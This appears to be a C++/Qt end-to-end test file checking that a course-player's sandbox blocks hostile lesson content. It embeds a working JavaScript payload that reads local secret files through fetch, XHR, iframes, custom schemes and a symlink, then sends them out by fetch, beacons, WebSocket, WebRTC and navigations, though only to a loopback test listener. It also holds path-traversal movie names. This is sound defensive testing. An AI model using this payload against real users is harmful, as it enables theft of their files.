@@ -1,0 +1,368 @@
+// End to end: hostile course content, a lesson page or a movie in a copy of
+// the demo course, tries every way out: reading the learner's files (by
+// script, by frames and pictures, through the program's schemes and a
+// symlink), sending them out (requests, WebRTC, navigations with and without
+// a click, the names of page commands) and starting other programs (unknown
+// schemes). A listener on loopback, started and stopped by each test, must
+// receive nothing; no outside program may start.
+#include <QDesktopServices>
+#include <QTimer>
+#include <QUrl>
+#include <QWebEngineView>
+#include <cstdlib>
+#include <fstream>
+
+#include "activities/main_window_activities.h"
+#include "content/container.h"
+#include "e2e/course_run.h"
+#include "navigation/form3.h"
+#include "testing/loopback_listener.h"
+
+namespace velora::platform::qt {
+namespace {
+
+// What every hostile document tries once its script runs: read, then send
+// out what it read every way it knows.
+constexpr char kAttackScript[] = R"(<script>
+if (typeof fscommand !== 'function') location.href = 'a-page-script-ran';
+function leak(text) {
+  var t = encodeURIComponent(String(text).slice(0, 80));
+  try { fetch('http://127.0.0.1:%TCP%/f?d=' + t, {mode: 'no-cors'}); } catch (e) {}
+  try { new Image().src = 'http://127.0.0.1:%TCP%/i?d=' + t; } catch (e) {}
+  try { navigator.sendBeacon('http://127.0.0.1:%TCP%/b', t); } catch (e) {}
+  try { new WebSocket('ws://127.0.0.1:%TCP%/w?d=' + t); } catch (e) {}
+  try {
+    var P = window.RTCPeerConnection || window.webkitRTCPeerConnection;
+    if (!P) {
+      var f = document.createElement('iframe');
+      document.body.appendChild(f);
+      P = f.contentWindow.RTCPeerConnection;
+    }
+    var pc = new P({iceServers: [{urls: 'stun:127.0.0.1:%UDP%'},
+      {urls: ['turn:127.0.0.1:%UDP%?transport=udp', 'turn:127.0.0.1:%TCP%?transport=tcp'],
+       username: String(text).slice(0, 60), credential: 'x'}]});
+    pc.createDataChannel('x');
+    pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });
+  } catch (e) {}
+  if (typeof fscommand === 'function') fscommand('leak', String(text));
+}
+function byFetch(url) { return fetch(url).then(function (r) { return r.text(); }, function () { return 'no fetch'; }); }
+function byXhr(url) {
+  try { var x = new XMLHttpRequest(); x.open('GET', url, false); x.send(); return Promise.resolve(x.responseText); }
+  catch (e) { return Promise.resolve('no xhr'); }
+}
+function byFrame(url) {
+  return new Promise(function (done) {
+    var f = document.createElement('iframe');
+    f.onload = function () { try { done(f.contentDocument.body.innerText); } catch (e) { done('no frame'); } };
+    setTimeout(function () { done('frame timeout'); }, 3000);
+    f.src = url;
+    document.body.appendChild(f);
+  });
+}
+var targets = ['%SECRET_FILE%', '%SECRET_FOLDER%', '%SECRET_PAGE%', '%SECRET_MOVIE%', '%SECRET_LINK%'];
+var reads = [];
+targets.forEach(function (url) { reads.push(byFetch(url), byXhr(url), byFrame(url)); });
+Promise.all(reads).then(function (texts) {
+  texts.forEach(leak);
+  location.href = 'http://127.0.0.1:%TCP%/x.dll?d=' + encodeURIComponent(texts.join('|').slice(0, 200));
+  // A command name made of what was read (on the download route the
+  // program asks the content server for it).
+  location.href = encodeURIComponent(texts.join('|').slice(0, 200));
+  if (typeof fscommand === 'function') setTimeout(function () { fscommand('done', ''); }, 2500);
+});
+</script>)";
+
+enum class Shown { LessonPage, IndexPage, Movie };
+
+struct Attack {
+  const char* channel;
+  Shown where;
+  std::string body;    // goes into <body>, with an element id "ready"
+  bool click = false;  // the learner clicks the element id "go"
+};
+
+const Attack kPageAttacks[] = {
+    {"a page's script reads files and sends them out, with no click", Shown::LessonPage,
+     "<p id=\"ready\">x</p>" + std::string(kAttackScript)},
+    {"the index page's script alike", Shown::IndexPage,
+     "<p id=\"ready\">x</p>" + std::string(kAttackScript)},
+    {"markup reaches out: remote pictures, styles, frames, preconnects, file frames",
+     Shown::LessonPage,
+     "<p id=\"ready\">x</p><img src=\"http://127.0.0.1:%TCP%/p.png\">"
+     "<link rel=\"stylesheet\" href=\"http://127.0.0.1:%TCP%/s.css\">"
+     "<link rel=\"preconnect\" href=\"http://127.0.0.1:%TCP%\">"
+     "<link rel=\"dns-prefetch\" href=\"//velora-leak.invalid\">"
+     "<iframe src=\"http://127.0.0.1:%TCP%/frame\"></iframe><iframe "
+     "src=\"%SECRET_FOLDER%\"></iframe>"
+     "<iframe src=\"%SECRET_PAGE%\"></iframe><object data=\"http://127.0.0.1:%TCP%/o\"></object>"
+     "<video src=\"http://127.0.0.1:%TCP%/v.mp4\" autoplay></video>"},
+    {"a refresh to a .dll address, with no click", Shown::LessonPage,
+     "<meta http-equiv=\"refresh\" content=\"0;url=http://127.0.0.1:%TCP%/x.dll?d=refresh\">"
+     "<p id=\"ready\">x</p>"},
+    {"a link to a .dll address, clicked", Shown::LessonPage,
+     "<p id=\"ready\"><a id=\"go\" href=\"http://127.0.0.1:%TCP%/x.dll?d=click\">go</a></p>", true},
+    {"a form sent to a .dll address, clicked", Shown::LessonPage,
+     "<form id=\"ready\" action=\"http://127.0.0.1:%TCP%/x.dll\"><input name=\"d\" value=\"form\">"
+     "<button id=\"go\">go</button></form>",
+     true},
+    {"the index's own-page rule: a remote c.htm, clicked", Shown::IndexPage,
+     "<p id=\"ready\"><a id=\"go\" href=\"http://127.0.0.1:%TCP%/m1/c.htm?d=index\">go</a></p>",
+     true},
+    {"an unknown scheme ending in .dll, clicked", Shown::LessonPage,
+     "<p id=\"ready\"><a id=\"go\" href=\"velora-x://127.0.0.1:%TCP%/run.dll\">go</a></p>", true},
+    {"mailto:, clicked", Shown::LessonPage,
+     "<p id=\"ready\"><a id=\"go\" href=\"mailto:someone@example.com?body=x.dll\">go</a></p>",
+     true},
+    {"ssh://, clicked", Shown::IndexPage,
+     "<p id=\"ready\"><a id=\"go\" href=\"ssh://127.0.0.1:%TCP%/c.htm\">go</a></p>", true},
+    {"a movie's script reads files, an outside movie file and a symlink out of Data, then sends "
+     "them out",
+     Shown::Movie, "<p id=\"ready\">x</p>" + std::string(kAttackScript)},
+};
+
+void Write(const fs::path& file, const std::string& bytes) {
+  fs::create_directories(file.parent_path());
+  std::ofstream(file, std::ios::binary) << bytes;
+}
+
+std::string Replaced(std::string text, const std::map<std::string, std::string>& values) {
+  for (const auto& [key, value] : values)
+    for (size_t at; (at = text.find(key)) != std::string::npos;)
+      text.replace(at, key.size(), value);
+  return text;
+}
+
+// Records the schemes handed to the desktop, had the engine done so.
+class Launches : public QObject {
+  Q_OBJECT
+ public:
+  std::vector<std::string> urls;
+ public slots:
+  void open(const QUrl& url) { urls.push_back(url.toString().toStdString()); }
+};
+
+class SandboxAttackTest : public CourseRunTest {
+ protected:
+  void SetUp() override {
+    CourseRunTest::SetUp();
+    if (IsSkipped()) return;
+    ASSERT_TRUE(listener.ok());
+    secret = "velora-secret-" + std::to_string(::getpid());
+    const fs::path secretFile = temp.write("secret/secret.txt", secret);
+    // A symlink in the movie folder out to the root of the file system.
+    fs::create_directory_symlink("/", program / "Data" / "attack-root");
+    const std::string realSecret = fs::canonical(secretFile).string();
+    values = {
+        {"%TCP%", std::to_string(listener.tcpPort())},
+        {"%UDP%", std::to_string(listener.udpPort())},
+        {"%SECRET_FILE%", "file://" + realSecret},
+        {"%SECRET_FOLDER%", "file://" + fs::canonical(secretFile.parent_path()).string() + "/"},
+        {"%SECRET_PAGE%", "velora-page://pages" + realSecret},
+        {"%SECRET_MOVIE%", "velora-movie://movies" + realSecret},
+        {"%SECRET_LINK%", "velora-movie://movies" + fs::canonical(program).string() +
+                              "/Data/attack-root" + realSecret}};
+    // Any outside program the desktop would start is a stub that says so.
+    const fs::path bin = temp.folder("bin");
+    launchedMarker = temp.path() / "launched";
+    for (const char* name :
+         {"xdg-open", "xdg-email", "gio", "kde-open", "gnome-open", "x-www-browser"}) {
+      const fs::path stub = bin / name;
+      std::ofstream(stub) << "#!/bin/sh\necho \"$0 $*\" >> '" << launchedMarker.string() << "'\n";
+      fs::permissions(stub, fs::perms::owner_all);
+    }
+    setenv("PATH", (bin.string() + ":" + std::getenv("PATH")).c_str(), 1);
+    unsetenv("BROWSER");
+    for (const char* scheme : {"mailto", "ssh", "velora-x", "http", "https", "file"})
+      QDesktopServices::setUrlHandler(scheme, &launches, "open");
+    poller.setInterval(10);
+    QObject::connect(&poller, &QTimer::timeout, [this] { listener.poll(); });
+    poller.start();
+  }
+  void TearDown() override {
+    for (const char* scheme : {"mailto", "ssh", "velora-x", "http", "https", "file"})
+      QDesktopServices::unsetUrlHandler(scheme);
+  }
+
+  // Every navigation Form1's and Form3's browsers report, before the
+  // windows' own handlers see them.
+  void recordNavigations() {
+    for (Browser* browser : {&form1().WB1, &run->app().window<Form3>().WB1}) {
+      auto handler = browser->BeforeNavigate;
+      browser->BeforeNavigate = [this, handler](const std::string& url, bool& cancel) {
+        navigations.push_back(url);
+        if (handler) handler(url, cancel);
+      };
+    }
+  }
+
+  // Shows a hostile document where the attack says, as the program shows
+  // its own.
+  void show(const Attack& attack) {
+    const std::string html = Replaced(
+        "<html><head><meta charset=\"windows-1256\"></head><body>" + attack.body + "</body></html>",
+        values);
+    const std::string folder = run->app().ProgramPath();
+    switch (attack.where) {
+      case Shown::LessonPage:
+        Write(program / "m1" / "attack.htm", html);
+        run->app().state.ProgramNavigation = true;
+        form1().WB1.navigate(folder + "\\m1\\attack.htm");
+        break;
+      case Shown::IndexPage:
+        // The index lets its own pages ("...c.htm") through.
+        Write(program / "m1" / "attackc.htm", html);
+        run->app().window<Form3>().WB1.navigate(folder + "\\m1\\attackc.htm");
+        break;
+      case Shown::Movie:
+        Write(program / "Data" / "attack.Dll", "<!DOCTYPE html>" + html);
+        form1().F1.FSCommand = [this](const std::string& command, const std::string& args) {
+          movieCommands.push_back(command + " " + args);
+        };
+        form1().F1.setMovie(folder + "\\Data\\attack.Dll");
+        break;
+    }
+  }
+  std::pair<std::string, std::string> where(const Attack& attack) {
+    if (attack.where == Shown::Movie) return {"Form1", "F1"};
+    return {attack.where == Shown::IndexPage ? "Form3" : "Form1", "WB1"};
+  }
+
+  bool launched() const { return fs::exists(launchedMarker) || !launches.urls.empty(); }
+
+  velora::testing::LoopbackListener listener;
+  QTimer poller;
+  Launches launches;
+  std::string secret;
+  std::map<std::string, std::string> values;
+  fs::path launchedMarker;
+  std::vector<std::string> navigations;
+  std::vector<std::string> movieCommands;
+};
+
+TEST_F(SandboxAttackTest, NoChannelGetsAnythingOut) {
+  Walk walk;
+  toLesson(walk).then("record", [this] { recordNavigations(); });
+  for (const Attack& attack : kPageAttacks) {
+    const auto [window, control] = where(attack);
+    walk.then(attack.channel,
+              [this, &attack] {
+                navigations.clear();
+                movieCommands.clear();
+                show(attack);
+              })
+        .waitFor(std::string("shown: ") + attack.channel,
+                 run->pageHolds(window, control, "document.getElementById('ready')"));
+    if (attack.click)
+      walk.then(std::string("click: ") + attack.channel, run->click(window, control, "#go"));
+    if (attack.where == Shown::Movie)
+      walk.waitFor("the movie's script ran", [this] {
+        return std::find(movieCommands.begin(), movieCommands.end(), "done ") !=
+               movieCommands.end();
+      });
+    // The listener counts from the start: a late arrival fails a later check.
+    walk.pause(1500).then(std::string("checked: ") + attack.channel, [this, &attack] {
+      EXPECT_EQ(listener.contacts(), 0) << attack.channel << ": " << listener.received();
+      EXPECT_FALSE(launched()) << attack.channel;
+      for (const std::string& url : navigations) {
+        EXPECT_EQ(url.find(secret), std::string::npos) << attack.channel << ": " << url;
+        EXPECT_EQ(url.find("a-page-script-ran"), std::string::npos) << attack.channel;
+      }
+      for (const std::string& command : movieCommands)
+        EXPECT_EQ(command.find(secret), std::string::npos) << attack.channel << ": " << command;
+    });
+    // The hostile document is still what shows: every navigation away was
+    // cancelled.
+    walk.waitFor(std::string("still shown: ") + attack.channel,
+                 run->pageHolds(window, control, "document.getElementById('ready')"), 5000);
+  }
+  walk.pause(2500);
+  ASSERT_EQ(walk.run(), "");
+  EXPECT_EQ(listener.contacts(), 0) << listener.received();
+  EXPECT_FALSE(launched());
+}
+
+TEST_F(SandboxAttackTest, PicturesComeFromThePagesFoldersOnlyFoundAsWindowsFindsThem) {
+  const fs::path outside = temp.path() / "secret" / "outside.gif";
+  fs::copy_file(program / "Images" / "pen2.gif", outside);
+  const Attack pictures{"pictures", Shown::LessonPage,
+                        "<p id=\"ready\">x</p><img id=\"own\" src=\"../IMAGES/PEN2.GIF\">"
+                        "<img id=\"file\" src=\"file://" +
+                            fs::canonical(outside).string() +
+                            "\">"
+                            "<img id=\"scheme\" src=\"velora-page://pages" +
+                            fs::canonical(outside).string() +
+                            "\">"
+                            "<img id=\"up\" src=\"../../../../../../../../.." +
+                            fs::canonical(outside).string() + "\">"};
+  Walk walk;
+  toWords(walk)
+      .waitFor(
+          "a word's picture shows",
+          run->pageHolds("Form1", "WB1",
+                         "document.querySelector('img.picture') && [...document.querySelectorAll("
+                         "'img.picture')].every(i => i.complete && i.naturalWidth > 0)"))
+      .then("hostile page", [&] { show(pictures); })
+      .waitFor("its own picture, named in other letter case, shows",
+               run->pageHolds("Form1", "WB1", "document.getElementById('own').naturalWidth > 0"))
+      .waitFor("the outside ones do not",
+               run->pageHolds(
+                   "Form1", "WB1",
+                   "['file', 'scheme', 'up'].every(id => { const i = document.getElementById(id);"
+                   " return i.complete && i.naturalWidth === 0; })"));
+  ASSERT_EQ(walk.run(), "");
+}
+
+TEST_F(SandboxAttackTest, MoviesOutsideDataAreNotLoadedAndCardNamesThatStepOutAreRefused) {
+  Write(temp.path() / "outside" / "x.Dll", "<!DOCTYPE html><html><body>outside</body></html>");
+  const std::string folder = run->app().ProgramPath();
+  Walk walk;
+  toLesson(walk).then("movies", [&] {
+    form1().F1.setMovie(folder + "\\Data\\..\\..\\outside\\x.Dll");
+    EXPECT_EQ(form1().F1.readyState(), kMovieNotLoaded);
+    form1().F1.setMovie(folder + "\\Data\\attack-root" + fs::canonical(temp.path()).string() +
+                        "/outside/x.Dll");
+    EXPECT_EQ(form1().F1.readyState(), kMovieNotLoaded);
+    for (const char* name :
+         {"..\\..\\outside\\x", "../../outside/x", "Z:\\outside\\x", "a\\..\\x"}) {
+      activities::ActivitiesOf(form1()).panel().ShowMovieCard(name);
+      EXPECT_EQ(form1().Flash2.movie(), run->app().state.AppFolder + "Data\\.Dll") << name;
+      EXPECT_EQ(form1().Flash2.readyState(), kMovieNotLoaded) << name;
+    }
+  });
+  ASSERT_EQ(walk.run(), "");
+}
+
+TEST_F(SandboxAttackTest, ThePrintCopyPrintsOnceAndGoesNowhereElse) {
+  int prints = 0;
+  run->desktop().toolkit().setPrintHandler([&](QWebEngineView&) { ++prints; });
+  const std::string page = Replaced(
+      "<html><head><meta http-equiv=\"refresh\" "
+      "content=\"1;url=http://127.0.0.1:%TCP%/x.dll?d=print\">"
+      "</head><body><p id=\"ready\">x</p>" +
+          std::string(kAttackScript) + "</body></html>",
+      values);
+  Write(program / "m1" / "attackp.s", content::MakeContainer(page));
+  Walk walk;
+  toLesson(walk)
+      .pause(600)
+      .then("hostile page to print",
+            [&] {
+              SessionState& state = run->app().state;
+              state.LessonPages[state.CurrentLesson] =
+                  run->app().ProgramPath() + "\\m1\\attackp.htm";
+            })
+      .then("print", toolbar("print"))
+      .waitFor("printed", [&] { return prints > 0; })
+      .waitFor("print copy shown",
+               run->pageHolds("Form1", "WB5", "document.getElementById('ready')"))
+      .pause(3000);
+  ASSERT_EQ(walk.run(), "");
+  EXPECT_EQ(prints, 1);
+  EXPECT_EQ(listener.contacts(), 0) << listener.received();
+}
+
+}  // namespace
+}  // namespace velora::platform::qt
+
+#include "sandbox_attack_test.moc"
